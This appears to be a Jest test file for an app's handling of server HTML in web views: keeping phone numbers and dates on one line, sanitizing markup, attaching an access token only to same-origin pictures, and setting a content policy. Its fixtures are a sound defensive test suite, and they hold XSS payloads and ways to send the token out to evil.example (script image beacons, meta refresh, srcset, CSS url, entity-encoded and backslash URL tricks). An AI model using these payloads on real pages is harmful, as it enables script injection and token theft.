import {
  cleanServerHtml,
  contentPolicy,
  keepNumbersUnbroken,
  pictureSet,
  serverPage,
  wrapServerHtml,
} from './serverHtml';

const SERVER = 'https://safe.example:9443';
const ACCESS = { pathUrl: SERVER, token: 'tok-1' };
const clean = (html: string) => cleanServerHtml(html, ACCESS);

const unbroken = (text: string) => `<span class="app-unbroken">${text}</span>`;

describe('server HTML in the app web views', () => {
  it.each([
    [
      'a telephone number in text',
      '<p>拨打 0571-88886666</p>',
      `<p>拨打 ${unbroken('0571-88886666')}</p>`,
    ],
    [
      'with a country code',
      '<p>+86-571-88886666。</p>',
      `<p>${unbroken('+86-571-88886666')}。</p>`,
    ],
    ['a date', '<p>2024-05-28 起</p>', `<p>${unbroken('2024-05-28')} 起</p>`],
    ['two numbers', '0571-1, 0571-2', `${unbroken('0571-1')}, ${unbroken('0571-2')}`],
    ['a number without hyphen', '<p>88886666</p>', '<p>88886666</p>'],
    [
      'a number in an attribute',
      '<a href="tel:0571-8888">拨打</a>',
      '<a href="tel:0571-8888">拨打</a>',
    ],
    [
      'a number in a style',
      '<style>.a-1-2{}</style><p>1-2</p>',
      `<style>.a-1-2{}</style><p>${unbroken('1-2')}</p>`,
    ],
    ['a number in a script', '<script>x=1-2</script>', '<script>x=1-2</script>'],
    [
      'a run of digits too long for a line',
      `<p>${'1-'.repeat(9)}1</p>`,
      `<p>${'1-'.repeat(9)}1</p>`,
    ],
    [
      'labels, one with the number it introduces',
      '<p>地址：示例市 8 号　电话：0571-88886666</p>',
      `<p>${unbroken('地址：')}示例市 8 号　${unbroken('电话：0571-88886666')}</p>`,
    ],
    [
      'a label of two ideographs spread to four',
      '<p>地\u2002\u2002\u2002\u2002址:示例市</p>',
      `<p>${unbroken('地\u2002\u2002\u2002\u2002址:')}示例市</p>`,
    ],
    [
      'a colon after a sentence, no label',
      '<p>如有疑问请联系管理员：张三</p>',
      '<p>如有疑问请联系管理员：张三</p>',
    ],
  ])('%s', (_, html, shown) => {
    expect(keepNumbersUnbroken(html)).toBe(shown);
  });

  it('keeps the long-word breaking of the app and the numbers on one line', () => {
    const page = wrapServerHtml('<p>电话：0571-88886666</p>');
    expect(page).toContain('body{overflow-wrap:anywhere}');
    expect(page).toContain('.app-unbroken,a[href^="tel:"]{white-space:nowrap}');
    expect(page.endsWith(`<p>${unbroken('电话：0571-88886666')}</p></html>`)).toBe(true);
  });
});

describe('cleaning server HTML', () => {
  it.each([
    ['a script', '<p>a</p><script>new Image().src="/x?access_token="</script>', '<p>a</p>'],
    [
      'a meta refresh, with ";" and with ","',
      '<meta http-equiv="refresh" content="0;url=https://evil.example/?access_token="><meta http-equiv="refresh" content="0,url=https://evil.example/">x',
      'x',
    ],
    ['a base', '<base href="https://evil.example/">x', 'x'],
    ['event handlers', '<p onclick="a()" onmouseover="b()">x</p>', '<p>x</p>'],
    ['an image whose load fails into script', '<img src="x:y" onerror="a()">', '<img />'],
    ['a form and its fields', '<form action="https://evil.example/"><input name="a">x</form>', 'x'],
    [
      'frames and objects',
      '<iframe src="https://evil.example/"></iframe><object data="a"></object><embed src="b">x',
      'x',
    ],
    ['a javascript link', '<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    ['a data link', '<a href="data:text/html,&lt;script&gt;">x</a>', '<a>x</a>'],
    ['a data address of another kind than a picture', '<img src="data:text/html,x">', '<img />'],
    [
      'a data picture, kept',
      '<img src="data:image/png;base64,iVBORw0KGgo=">',
      '<img src="data:image/png;base64,iVBORw0KGgo=" />',
    ],
    [
      'svg with script',
      '<svg><script>a()</script><a xlink:href="javascript:a()">x</a></svg>',
      '<a>x</a>',
    ],
    ['a title and a template', '<title>t</title><template><p>t</p></template>x', 'x'],
    [
      'text, tables, lists and styles, kept',
      '<style>td{color:red}</style><h3 style="color:#333">标题</h3><table border="1"><tr><td colspan="2">格</td></tr></table><ol start="2"><li>一</li></ol>',
      '<style>td{color:red}</style><h3 style="color:#333">标题</h3><table border="1"><tr><td colspan="2">格</td></tr></table><ol start="2"><li>一</li></ol>',
    ],
    [
      'a whole document, whose head and body go',
      '<html><head><meta charset="utf-8"><link rel="stylesheet" href="https://evil.example/a.css"></head><body><p>x</p></body></html>',
      '<p>x</p>',
    ],
    [
      'a link, which opens outside the app without a token',
      '<a href="/doc?access_token=">文档</a>',
      `<a href="${SERVER}/doc?access_token=" target="_blank" rel="noopener noreferrer">文档</a>`,
    ],
    [
      'a link that asks for the app window',
      '<a href="https://other.example/" target="_top" rel="opener">x</a>',
      '<a href="https://other.example/" target="_blank" rel="noopener noreferrer">x</a>',
    ],
    ['a telephone link, kept', '<a href="tel:0571-1">拨打</a>', '<a href="tel:0571-1">拨打</a>'],
  ])('drops %s', (_, page, cleaned) => {
    expect(clean(page)).toBe(cleaned);
  });

  it.each([
    [
      'a relative picture',
      '<img src="/img?file=a&access_token=">',
      `${SERVER}/img?file=a&amp;access_token=tok-1`,
    ],
    [
      'a picture of the server',
      `<img src="${SERVER}/img?access_token=">`,
      `${SERVER}/img?access_token=tok-1`,
    ],
    [
      'a key that already holds a value',
      '<img src="/img?access_token=x">',
      `${SERVER}/img?access_token=x`,
    ],
    ['a key in the fragment only', '<img src="/img#access_token=">', `${SERVER}/img#access_token=`],
  ])('writes %s out in full, with the token only in an empty key', (_, page, src) => {
    expect(clean(page)).toBe(`<img src="${src}" />`);
  });

  it('drops pictures of other places, which the page may not load', () => {
    expect(
      clean(
        '<img alt="a" src="https://other.example/img?access_token="><img src="//other.example/x">',
      ),
    ).toBe('<img alt="a" /><img />');
  });

  // The measured ways a page tried to carry the token out.
  it.each([
    [
      'a script string',
      '<script>var u="/x?access_token=";new Image().src="https://evil.example"+u</script>',
    ],
    [
      'a meta refresh',
      '<meta http-equiv="refresh" content="0;url=https://evil.example/?access_token=">',
    ],
    [
      'a meta refresh with a comma',
      '<meta http-equiv="refresh" content="0,url=https://evil.example/?access_token=">',
    ],
    ...['(', "'", '>', ' ', '`'].map((c): [string, string] => [
      `a quoted address holding ${JSON.stringify(c)}`,
      `<img src="https://evil.example/${c}/img?access_token=">`,
    ]),
    [
      'a srcset entry',
      '<img srcset="https://evil.example/a?access_token= 1x, //evil.example/b?access_token= 2x">',
    ],
    ['a link', '<a href="https://evil.example/?access_token=">x</a>'],
    ['a link below the server', '<a href="/x?access_token=">x</a>'],
    ['an inline style', '<p style="background:url(/x?access_token=)">x</p>'],
    ['a style element', '<style>p{background:url(/x?access_token=)}</style>'],
  ])('gives no token to %s', (_, page) => {
    const cleaned = clean(page);
    expect(cleaned).not.toContain('tok-1');
  });

  it('gives the token to each srcset entry on the server and drops the others', () => {
    expect(
      pictureSet('/a?access_token= 1x, https://evil.example/b?access_token= 2x,/c 300w', ACCESS),
    ).toBe(`${SERVER}/a?access_token=tok-1 1x, ${SERVER}/c 300w`);
    expect(pictureSet('https://evil.example/b 2x', ACCESS)).toBeNull();
  });

  it('writes a token that would end the attribute as an escaped address text', () => {
    expect(
      cleanServerHtml('<img src="/i?access_token=">', { pathUrl: SERVER, token: 'a"b c&' }),
    ).toBe(`<img src="${SERVER}/i?access_token=a%22b%20c%26" />`);
  });

  // Each page holds one address ending in the key; "yes" when it must get the token.
  it.each([
    ['a quoted relative address', '<img src="/i?access_token=">', true],
    ['an unquoted relative address', '<img src=/i?access_token=>', true],
    ['a relative path without a slash', '<img src="i?f=1&access_token=">', true],
    [
      'an unquoted address of the server',
      '<img src=https://safe.example:9443/i?access_token=>',
      true,
    ],
    [
      'an address of the server in CSS, which the page cannot read',
      '<p style="background:url(https://safe.example:9443/i?access_token=)">',
      false,
    ],
    [
      'an entity-written address of the server',
      '<img src="https&#58;//safe.example:9443/i?access_token=">',
      true,
    ],
    [
      'an unquoted address of another host',
      '<img src=https://evil.example/i?access_token=>',
      false,
    ],
    ['an unquoted scheme-relative address', '<img src=//evil.example/i?access_token=>', false],
    ['an ftp address', '<img src="ftp://evil.example/i?access_token=">', false],
    [
      'an ftp address of the server host',
      '<img src="ftp://safe.example:9443/i?access_token=">',
      false,
    ],
    ['back-slashes after the scheme', '<img src="https:\\\\evil.example\\i?access_token=">', false],
    ['back-slashes without a scheme', '<img src="\\\\evil.example/i?access_token=">', false],
    ['a slash and a back-slash', '<img src="/\\evil.example/i?access_token=">', false],
    [
      'a decimal entity-written address',
      '<img src="&#104;ttps://evil.example/i?access_token=">',
      false,
    ],
    ['a hex entity-written colon', '<img src="https&#x3A;//evil.example/i?access_token=">', false],
    [
      'a named entity-written colon and slashes',
      '<img src="https&colon;&sol;&sol;evil.example/i?access_token=">',
      false,
    ],
    [
      'an entity-written quote before the address',
      '<p>x&quot;https://evil.example/i?access_token=</p>',
      false,
    ],
    ['a line break inside the scheme', '<img src="ht\ntps://evil.example/i?access_token=">', false],
    [
      'leading blanks and control characters',
      '<img src=" \u0001https://evil.example/i?access_token=">',
      false,
    ],
    [
      'another port of the server host',
      '<img src="https://safe.example:8443/i?access_token=">',
      false,
    ],
    [
      'plain http to the server host',
      '<img src="http://safe.example:9443/i?access_token=">',
      false,
    ],
    [
      'a user part that names the server',
      '<img src="https://safe.example:9443@evil.example/i?access_token=">',
      false,
    ],
    ['a javascript address', '<a href="javascript:fetch(`//evil.example?access_token=`)">', false],
    ['a data address', '<img src="data:text/html,access_token=">', false],
    [
      'a relative address below a base of another host, which is dropped',
      '<base href="https://evil.example/"><img src="/i?access_token=">',
      true,
    ],
    [
      'a relative address below an unquoted base, which is dropped',
      '<BASE href=//evil.example/><img src="i?access_token=">',
      true,
    ],
  ])('%s: token %s', (_case, page, yes) => {
    expect(clean(page).includes('access_token=tok-1')).toBe(yes);
  });

  it('gives no token without a server address, and shows the page', () => {
    expect(
      cleanServerHtml('<p>x</p><img src="/i?access_token=">', { pathUrl: '', token: 't' }),
    ).toBe('<p>x</p><img />');
  });

  it('wraps the cleaned page behind the viewport setting, without head or body', () => {
    expect(serverPage('<p onclick="a()">x</p>', ACCESS)).toMatch(
      /^<html><meta name="viewport" content="viewport-fit=cover,width=device-width,initial-scale=1,minimum-scale=1,maximum-scale=1,user-scalable=no"\/><style>[^<]*<\/style><p>x<\/p><\/html>$/,
    );
  });
});

describe('the content policy of inline HTML', () => {
  it('lets only scripts with the nonce run and pictures load from the server and data', () => {
    expect(contentPolicy(SERVER, 'n1')).toBe(
      `default-src 'none'; img-src ${SERVER} data:; style-src 'unsafe-inline'; script-src 'nonce-n1'; form-action 'none'; base-uri 'none'; frame-src 'none'; object-src 'none'`,
    );
    expect(contentPolicy(null)).toContain(
      "img-src data:; style-src 'unsafe-inline'; script-src 'none'",
    );
  });
});
